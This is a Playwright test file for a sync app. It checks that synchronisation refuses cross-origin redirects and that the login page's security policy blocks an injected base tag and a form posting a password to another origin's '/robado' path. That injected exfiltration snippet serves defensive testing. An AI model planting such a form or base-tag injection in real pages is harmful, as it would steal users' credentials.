// Synchronisations in Chromium against a server that moves its endpoints elsewhere or no longer takes the
// stored password. The app talks to a proxy in front of the stand-in, which answers chosen paths with a
// redirect; a server of another origin accepts whatever reaches it.
import type { Page } from '@playwright/test';

import type { RunningServer } from '../server/server';
import {
  acceptingServer,
  MOVED,
  type RedirectingProxy,
  redirectingProxy,
  type TestServer,
} from '../src/testing/redirects';
import { expect, test } from './fixture';
import { openLogin, SANTA_ROSA, standIn } from './login_support';
import { createVisit, openProducer, openVisits, signInSynced, startSync, synchronise } from './visit_support';

test.use({ viewport: { width: 390, height: 844 } });

let server: RunningServer;
let proxy: RedirectingProxy;
let other: TestServer;
test.beforeAll(async () => {
  server = await standIn();
  proxy = await redirectingProxy(server.url);
  other = await acceptingServer();
});
test.afterAll(async () => {
  await proxy.close();
  await other.close();
  await server.close();
});

const UPLOAD = '/syncVisitaTecnicaPredio.php';
const DOWNLOAD = '/getAsesor.php';
const visitsOnServer = () =>
  server.store.uploads(server.store.account(SANTA_ROSA.cuenta)!.id, 'visita').map((u) => u.dato.Titulo);

async function backHome(page: Page): Promise<void> {
  while (!/#\/home$/.test(page.url())) await page.goBack();
}

/** Runs a synchronisation from home and gives its alert's text once it ended early; closes the dialog. */
async function failedSync(page: Page): Promise<string> {
  const dialog = await startSync(page);
  const alert = dialog.getByRole('alert');
  await expect(alert).toContainText('Sincronización interrumpida', { timeout: 20_000 });
  const text = (await alert.textContent()) ?? '';
  await dialog.getByRole('button', { name: 'Cerrar Sincronizacion' }).click();
  await expect(page.getByRole('dialog')).toHaveCount(0);
  return text;
}

test('redirects are refused as a server error and 401/403 name the password, with nothing sent elsewhere', async ({
  page,
}) => {
  test.setTimeout(120_000);
  await signInSynced(page, { url: proxy.url } as RunningServer);
  await openProducer(page);
  await openVisits(page);
  await createVisit(page, { titulo: 'Visita que no se desvía' });
  await backHome(page);

  const ERROR = 'El servidor respondió con un error.';
  const PASSWORD =
    'El servidor no aceptó la contraseña de esta cuenta. Cierre sesión e inicie sesión de nuevo con la contraseña actual.';
  const cases = (path: string, status: number) => [
    { path, status, to: other.url, says: ERROR },
    { path, status, to: proxy.url + MOVED, says: ERROR },
    { path, fault: 401, says: PASSWORD },
    { path, fault: 403, says: PASSWORD },
  ];
  const run = async (c: ReturnType<typeof cases>[number]) => {
    proxy.clear();
    server.faults.clear();
    if (c.fault) server.faults.set({ path: c.path, status: c.fault, body: '{"validador":"error"}' });
    else proxy.redirect(c.path, c.status!, c.to!);
    expect(await failedSync(page), JSON.stringify(c)).toContain(c.says);
    expect(other.received, JSON.stringify(c)).toEqual([]);
    expect(proxy.received.filter((r) => r.path.startsWith(MOVED))).toEqual([]);
  };

  // The visit waits while its upload is refused.
  for (const c of cases(UPLOAD, 307)) {
    await run(c);
    expect(visitsOnServer()).toEqual([]);
  }
  proxy.clear();
  server.faults.clear();
  await synchronise(page);
  expect(visitsOnServer()).toEqual(['Visita que no se desvía']);
  // Downloads run after the uploads: with nothing pending, the first request is a download.
  for (const c of cases(DOWNLOAD, 302)) await run(c);
  server.faults.clear();
});

test('the page posts no form to another origin and takes no base address', async ({ page }) => {
  await openLogin(page, server);
  await page.evaluate((target) => {
    const w = window as unknown as { violations: string[] };
    w.violations = [];
    document.addEventListener('securitypolicyviolation', (e) => w.violations.push(e.violatedDirective));
    const base = document.createElement('base');
    base.href = target + '/';
    document.head.append(base);
    const form = document.createElement('form');
    form.method = 'post';
    form.action = target + '/robado';
    const field = document.createElement('input');
    field.name = 'password';
    field.value = 'SantaRosa2024';
    form.append(field);
    document.body.append(form);
    form.submit();
  }, other.url);
  await expect
    .poll(() => page.evaluate(() => (window as unknown as { violations: string[] }).violations.sort()))
    .toEqual(['base-uri', 'form-action']);
  expect(other.received).toEqual([]);
});
